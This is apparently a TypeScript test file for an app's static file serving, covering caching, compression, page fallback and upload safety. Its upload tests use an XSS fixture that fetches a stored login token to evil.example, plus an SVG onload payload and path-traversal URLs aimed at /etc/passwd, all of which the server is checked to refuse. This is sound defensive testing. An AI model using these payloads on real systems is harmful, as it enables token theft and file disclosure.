/*
 * Exercises static file serving through in-process requests against apps built by testApp, with
 * real files on disk. A temporary tree holding a built site and a media folder is written once,
 * while the module loads, and the tests that need it read it without changing it. The first two
 * suites cover caching, precompressed siblings and the fallback to the page for app addresses. The
 * last covers pictures and uploads, writing its samples into the upload folder of the app under
 * test.
 */
import { brotliCompressSync, brotliDecompressSync, crc32, deflateSync, gunzipSync, gzipSync } from 'node:zlib';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, describe, expect, it } from 'vitest';
import { cachePolicy } from './static-files';
import { testApp } from './test-support';

/**
 * Runs at module load, so the whole tree exists before any test starts; the hook below deletes it
 * after the last one.
 */
const root = mkdtempSync(join(tmpdir(), 'lumivale-static-'));
afterAll(() => rmSync(root, { recursive: true, force: true }));

const www = join(root, 'www');
const media = join(root, 'media');
/**
 * Fifty copies of a 24-character statement give 1200 bytes of repetitive text, so the compressed
 * forms differ clearly from the plain one.
 */
const bundle = 'console.log("lumivale");'.repeat(50);
mkdirSync(www);
mkdirSync(join(media, 'banners'), { recursive: true });
const indexHtml = '<!doctype html><title>Lumivale</title>';
writeFileSync(join(www, 'index.html'), indexHtml);
// The .br and .gz siblings hold the same page, so a test can decompress any variant and compare it
// with indexHtml.
writeFileSync(join(www, 'index.html.br'), brotliCompressSync(indexHtml));
writeFileSync(join(www, 'index.html.gz'), gzipSync(indexHtml));
mkdirSync(join(www, 'assets'));
writeFileSync(join(www, 'assets', 'logo.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>');
writeFileSync(join(www, 'settings.json'), '{"ServiceHost":""}');
writeFileSync(join(www, 'main-ABC123XY.js'), bundle);
writeFileSync(join(www, 'main-ABC123XY.js.br'), brotliCompressSync(bundle));
writeFileSync(join(www, 'main-ABC123XY.js.gz'), gzipSync(bundle));
// Deliberately written without .br or .gz siblings; the plain-file fallback test depends on that.
writeFileSync(join(www, 'chunk-QWERTY12.js'), 'export {};');
writeFileSync(join(media, 'banners', 'banner-1.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>');

/**
 * 31536000 seconds is 365 days. The value is compared as an exact string, so spacing and directive
 * order matter.
 */
const immutable = 'public, max-age=31536000, immutable';

/** A one-pixel orange PNG, built chunk by chunk. */
function onePixelPng(): Buffer {
  const chunk = (type: string, data: Buffer) => {
    // The checksum covers the type and the data but not the length field, and the length counts
    // the data alone. An empty IEND chunk therefore has length 0 and is still 12 bytes long: 4 + 4
    // + 0 + 4.
    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const check = Buffer.alloc(4);
    check.writeUInt32BE(crc32(body));
    return Buffer.concat([length, body, check]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(1, 0);
  header.writeUInt32BE(1, 4);
  // After width and height, both 1, come bit depth 8 and colour type 2 (RGB), then zeros for
  // compression, filter and interlace. This is why the single row in IDAT is four bytes: one
  // filter byte and three colour bytes.
  header.set([8, 2, 0, 0, 0], 8);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(Buffer.from([0, 0xff, 0x7a, 0x2f]))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

describe('cache policy by file name', () => {
  // The names expected to be immutable carry an eight-character upper-case hash before the
  // extension, also when .br or .gz follows. A short suffix such as the 1 in icon-1.png must not
  // count as a hash, or a changed picture would stay stale for a year.
  it.each([
    ['main-ABC123XY.js', immutable],
    ['/www/chunk-5FJK3JXK.js.br', immutable],
    ['styles-QWER7890.css.gz', immutable],
    ['media/font-ABCD1234.woff2', immutable],
    ['index.html', 'no-cache'],
    ['settings.json', 'no-cache'],
    ['assets/icon-1.png', 'no-cache'],
    ['favicon.ico', 'no-cache'],
  ])('%s gets %s', (path, policy) => expect(cachePolicy(path)).toBe(policy));
});

describe('the built app', () => {
  it('serves index.html at / and settings.json, both revalidated on every load', async () => {
    const { app } = await testApp({ wwwDir: www });
    for (const url of ['/', '/index.html', '/settings.json']) {
      const reply = await app.inject(url);
      expect(reply.statusCode, url).toBe(200);
      expect(reply.headers['cache-control'], url).toBe('no-cache');
    }
    expect((await app.inject('/')).body).toContain('<title>Lumivale</title>');
  });

  // Each row gives the Accept-Encoding sent, the Content-Encoding expected and a check on the raw
  // bytes. With both br and gzip accepted, br must win; for identity the header must be absent,
  // hence undefined.
  it.each([
    ['br, gzip', 'br', (body: Buffer) => body.equals(brotliCompressSync(bundle))],
    ['gzip', 'gzip', (body: Buffer) => body.equals(gzipSync(bundle))],
    ['identity', undefined, (body: Buffer) => body.toString() === bundle],
  ])(
    'sends a hashed bundle to a client that accepts %s precompressed as %s, cached for a year',
    async (accept, encoding, matches) => {
      const { app } = await testApp({ wwwDir: www });
      const reply = await app.inject({ url: '/main-ABC123XY.js', headers: { 'accept-encoding': accept } });
      expect(reply.statusCode).toBe(200);
      expect(reply.headers['content-encoding']).toBe(encoding);
      expect(reply.headers['content-type']).toMatch(/javascript/);
      expect(reply.headers['cache-control']).toBe(immutable);
      // Without Vary, a shared cache could hand the brotli bytes to a client that accepts only
      // plain text.
      expect(reply.headers['vary']).toMatch(/accept-encoding/i);
      expect(matches(reply.rawPayload)).toBe(true);
    },
  );

  it('falls back to the plain file when no compressed sibling exists', async () => {
    const { app } = await testApp({ wwwDir: www });
    const reply = await app.inject({ url: '/chunk-QWERTY12.js', headers: { 'accept-encoding': 'br' } });
    expect(reply.statusCode).toBe(200);
    expect(reply.headers['content-encoding']).toBeUndefined();
    expect(reply.body).toBe('export {};');
  });

  // The third column is both the encoding requested and the one expected back; undefined sends
  // identity and expects no Content-Encoding header.
  it.each([
    ['a course', '/mechanism-course/7', 'br'],
    ['an institution', '/home-curriculum/3', 'gzip'],
    ['an article', '/education-details/12', undefined],
    ['a question with a trailing id of letters', '/consultation/q-7_b', undefined],
    ['a screen with a query', '/mechanism-course/7?from=wechat', undefined],
  ])('serves the app at the address of %s (%s), revalidated on every load', async (_case, url, encoding) => {
    const { app } = await testApp({ wwwDir: www });
    for (const method of ['GET', 'HEAD'] as const) {
      const reply = await app.inject({ method, url, headers: { 'accept-encoding': encoding ?? 'identity' } });
      expect(reply.statusCode, method).toBe(200);
      expect(reply.headers['content-type'], method).toMatch(/^text\/html/);
      expect(reply.headers['cache-control'], method).toBe('no-cache');
      expect(reply.headers['content-encoding'], method).toBe(encoding);
    }
    // HEAD replies carry no body, so the page is fetched again with GET. The raw payload is used
    // because decoding compressed bytes as text would corrupt them.
    const page = await app.inject({ url, headers: { 'accept-encoding': encoding ?? 'identity' } });
    const html =
      encoding === 'br'
        ? brotliDecompressSync(page.rawPayload)
        : encoding === 'gzip'
          ? gunzipSync(page.rawPayload)
          : page.rawPayload;
    expect(html.toString()).toBe(indexHtml);
  });

  // These addresses bound the page fallback: three segments, capitals, a dot in the id or a
  // 65-character id must give a JSON 404 instead of the page. The first row shows that a real file
  // of two segments is still served.
  it.each([
    ['a file of two segments', '/assets/logo.svg', 200, 'image/svg+xml'],
    ['a missing file of two segments', '/assets/missing.js', 404, 'application/json'],
    ['an address of three segments', '/mechanism-course/7/8', 404, 'application/json'],
    ['a segment in capitals', '/Mechanism-Course/7', 404, 'application/json'],
    ['an id with a dot', '/mechanism-course/7.5', 404, 'application/json'],
    ['an id of 65 characters', `/mechanism-course/${'7'.repeat(65)}`, 404, 'application/json'],
    ['an unknown address under the API prefix', '/student/Home', 404, 'application/json'],
    ['an upload folder', '/uploads/avatars', 404, 'application/json'],
  ])('keeps %s (%s) as it was', async (_case, url, status, type) => {
    const { app } = await testApp({ wwwDir: www });
    const reply = await app.inject(url);
    expect(reply.statusCode).toBe(status);
    // The plus in image/svg+xml is escaped because a regular expression would read it as a repeat
    // of the g. Only the start is anchored, so a charset suffix is allowed.
    expect(reply.headers['content-type']).toMatch(new RegExp(`^${type.replace('+', '\\+')}`));
    expect(reply.body).not.toContain('<title>');
  });

  it('answers 404 for a missing file and keeps the API working without a built app', async () => {
    const served = await testApp({ wwwDir: www });
    expect((await served.app.inject('/missing.js')).statusCode).toBe(404);
    // The folder not-built is never created, so this app starts with no site to serve, yet its API
    // call must still succeed.
    const bare = await testApp({ wwwDir: join(root, 'not-built') });
    expect((await bare.app.inject('/')).statusCode).toBe(404);
    expect((await bare.call('bannerURL')).Code).toBe(100000);
  });
});

describe('media and uploads', () => {
  // The name banner-1.svg has no hash, so the year-long policy here goes with the /media/ address
  // and not with the file name.
  it('serves sample pictures under /media/, cached for a year', async () => {
    const { app } = await testApp({ mediaDir: media });
    const picture = await app.inject('/media/banners/banner-1.svg');
    expect(picture.statusCode).toBe(200);
    expect(picture.headers['content-type']).toMatch(/^image\/svg\+xml/);
    expect(picture.headers['cache-control']).toBe(immutable);
  });

  const png = onePixelPng();
  // This and the next two samples carry just the opening bytes of their formats plus filler; they
  // are meant to be recognised, not displayed.
  const jpeg = Buffer.concat([
    Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]),
    Buffer.from('JFIF\0', 'latin1'),
    Buffer.alloc(64),
  ]);
  const gif = Buffer.concat([Buffer.from('GIF89a', 'latin1'), Buffer.from([1, 0, 1, 0, 0, 0, 0]), Buffer.from(';')]);
  // The RIFF size is little-endian and counts what follows it: 8 bytes of WEBPVP8L plus 18 of
  // filler make 26.
  const webp = Buffer.concat([
    Buffer.from('RIFF', 'latin1'),
    Buffer.from([26, 0, 0, 0]),
    Buffer.from('WEBPVP8L', 'latin1'),
    Buffer.alloc(18),
  ]);
  const script = '<script>fetch("https://evil.example/?t=" + localStorage.getItem("CapacitorStorage.token"))</script>';

  // The expected type follows the bytes, not the name: the same PNG must come back as image/png
  // when named .jpg or given no extension.
  it.each([
    ['a PNG', 'avatars/9c1e2f.png', png, 'image/png'],
    ['a PNG named .jpg', '7d0b55.jpg', png, 'image/png'],
    ['a PNG with no extension', 'b41f0e', png, 'image/png'],
    ['a JPEG', 'f3a9c1.jpg', jpeg, 'image/jpeg'],
    ['a GIF', '0aa3d2.gif', gif, 'image/gif'],
    ['a WebP picture', 'c7e8f9.webp', webp, 'image/webp'],
  ])('serves %s uploaded as %s as %s, cached for a year', async (_case, name, bytes, type) => {
    const { app } = await testApp();
    // The avatars folder is needed by the first row alone; the recursive option makes the call
    // harmless if it already exists.
    mkdirSync(join(app.market.uploadDir, 'avatars'), { recursive: true });
    writeFileSync(join(app.market.uploadDir, name), bytes);
    const reply = await app.inject(`/uploads/${name}`);
    expect(reply.statusCode).toBe(200);
    expect(reply.headers['content-type']).toBe(type);
    expect(reply.headers['cache-control']).toBe(immutable);
    // Tells browsers to keep to the declared type instead of guessing another from the content.
    expect(reply.headers['x-content-type-options']).toBe('nosniff');
    expect(reply.rawPayload.equals(bytes)).toBe(true);
    expect((await app.inject({ method: 'HEAD', url: `/uploads/${name}` })).headers['content-type']).toBe(type);
  });

  // Refusal can come from content or from name. The file almost.png has four of the eight PNG
  // signature bytes before its markup, so a check of those four would wrongly accept it, while
  // .htaccess holds a valid PNG and must be refused for its leading dot.
  it.each([
    ['an HTML page', 'page.html', `<!doctype html>${script}`],
    ['an SVG picture', 'drawing.svg', `<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)">${script}</svg>`],
    ['HTML named .jpg', 'photo.jpg', `<html>${script}</html>`],
    ['HTML named .png that starts like a PNG', 'almost.png', Buffer.concat([png.subarray(0, 4), Buffer.from(script)])],
    ['an empty file', 'empty.gif', ''],
    ['a hidden file', '.htaccess', png],
  ])('does not serve %s', async (_case, name, content) => {
    const { app } = await testApp();
    writeFileSync(join(app.market.uploadDir, name), content);
    const reply = await app.inject(`/uploads/${name}`);
    expect(reply.statusCode).toBe(404);
    expect(reply.headers['content-type']).toMatch(/^application\/json/);
    expect(reply.body).not.toContain('<script>');
  });

  it('answers 404 for a missing upload and for the folder itself', async () => {
    const { app } = await testApp();
    // Not recursive, so it throws unless the upload folder exists and has no avatars folder yet.
    mkdirSync(join(app.market.uploadDir, 'avatars'));
    for (const url of ['/uploads/missing.png', '/uploads/avatars', '/uploads/']) {
      expect((await app.inject(url)).statusCode, url).toBe(404);
    }
  });

  // The sequences %2e and %2f decode to a dot and a slash. Since www sits beside media, the first
  // two would reach a real page if decoded and followed, and its title would then show up in the
  // body.
  it.each(['/media/%2e%2e/www/index.html', '/media/..%2fwww%2findex.html', '/uploads/%2e%2e/%2e%2e/%2e%2e/etc/passwd'])(
    'serves nothing outside its folder for %s',
    async (url) => {
      const { app } = await testApp({ mediaDir: media });
      const reply = await app.inject(url);
      // Any error status will do, because the refusal may come from routing or from the file
      // handler; the body checks are what show that no file leaked.
      expect(reply.statusCode).toBeGreaterThanOrEqual(400);
      expect(reply.body).not.toContain('Lumivale');
      expect(reply.body).not.toContain('root:');
    },
  );
});
